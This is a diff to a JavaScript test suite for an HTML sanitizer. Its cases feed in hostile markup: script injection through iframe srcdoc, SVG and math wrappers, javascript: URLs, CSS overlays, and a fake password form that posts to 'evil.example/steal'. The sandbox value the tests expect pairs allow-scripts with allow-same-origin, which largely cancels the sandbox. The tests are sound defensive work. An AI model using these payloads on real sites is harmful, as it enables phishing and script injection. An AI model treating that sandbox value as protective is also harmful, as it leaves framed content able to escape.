@@ -3,6 +3,7 @@ import DOMPurify from 'dompurify';
 import { sanitizeHtml } from './html-sanitizer';
 
 const VIDEO = 'https://video.example/embed/42';
+const SANDBOX = 'allow-scripts allow-same-origin allow-presentation allow-popups';
 
 describe('sanitizeHtml', () => {
   it.each([
@@ -23,7 +24,12 @@ describe('sanitizeHtml', () => {
     [
       'an inline frame document',
       `<iframe src="${VIDEO}" srcdoc="<script>alert(1)</script>"></iframe>`,
-      `<iframe src="${VIDEO}"></iframe>`,
+      `<iframe src="${VIDEO}" sandbox="${SANDBOX}"></iframe>`,
+    ],
+    [
+      'a frame asking for the camera and top navigation',
+      `<iframe src="${VIDEO}" allow="camera; microphone" sandbox="allow-top-navigation allow-forms"></iframe>`,
+      `<iframe src="${VIDEO}" sandbox="${SANDBOX}"></iframe>`,
     ],
     [
       'a data frame',
@@ -35,10 +41,35 @@ describe('sanitizeHtml', () => {
     ['a protocol-relative frame', '<iframe src="//video.example/embed/42"></iframe>', ''],
     ['a frame without source', '<iframe></iframe>', ''],
     ['plugin content', '<object data="x.swf"></object><embed src="x.swf">', ''],
+    ['a form action script', '<form action="javascript:alert(1)"><p>f</p></form>', '<p>f</p>'],
     [
-      'a form action script',
-      '<form action="javascript:alert(1)"><p>f</p></form>',
-      '<form><p>f</p></form>',
+      'a fake password form',
+      '<form action="https://evil.example/steal" method="post"><p>Session expired</p>' +
+        '<input type="password" name="p"><select><option>a</option></select>' +
+        '<textarea>t</textarea><button type="submit">Sign in</button></form>',
+      '<p>Session expired</p>',
+    ],
+    ['a style sheet that hides the app', '<style>body{display:none}</style><p>ok</p>', '<p>ok</p>'],
+    [
+      'a fixed full-window overlay',
+      '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Pay here</div>',
+      '<div style="background: white;">Pay here</div>',
+    ],
+    [
+      'lifting declarations hidden behind a comment or in capitals',
+      '<p style="color: red; /*;*/POSITION: absolute; top: 0; left: 0; transform: translateY(-100px)">t</p>',
+      '<p style="color: red;">t</p>',
+    ],
+    ['a style left with nothing', '<p style="position: fixed; bottom: 0">t</p>', '<p>t</p>'],
+    [
+      'an svg script address',
+      '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>',
+      '<svg><a><text>x</text></a></svg>',
+    ],
+    [
+      'a math-wrapped script',
+      '<math><mi><script>alert(1)</script></mi></math>',
+      '<math><mi></mi></math>',
     ],
   ])('removes %s', (_case, dirty, clean) => {
     expect(sanitizeHtml(dirty)).toBe(clean);
@@ -48,7 +79,14 @@ describe('sanitizeHtml', () => {
     ['formatting', '<h2>Title</h2><p><strong>b</strong> <em>i</em><br></p><ol><li>one</li></ol>'],
     ['links', '<a href="https://kuravo.example/lesson/1">lesson</a>'],
     ['images', '<img src="https://cdn.example/x.png" alt="x" style="width: 100%">'],
-    ['https frames', `<iframe src="${VIDEO}" allowfullscreen="" frameborder="0"></iframe>`],
+    [
+      'boxed styles',
+      '<p style="color: red; margin: 0 4px; font-size: 18px; text-align: center">t</p>',
+    ],
+    [
+      'https frames, sandboxed',
+      `<iframe src="${VIDEO}" allowfullscreen="" frameborder="0" sandbox="${SANDBOX}"></iframe>`,
+    ],
   ])('keeps %s', (_case, html) => {
     expect(sanitizeHtml(html)).toBe(html);
   });
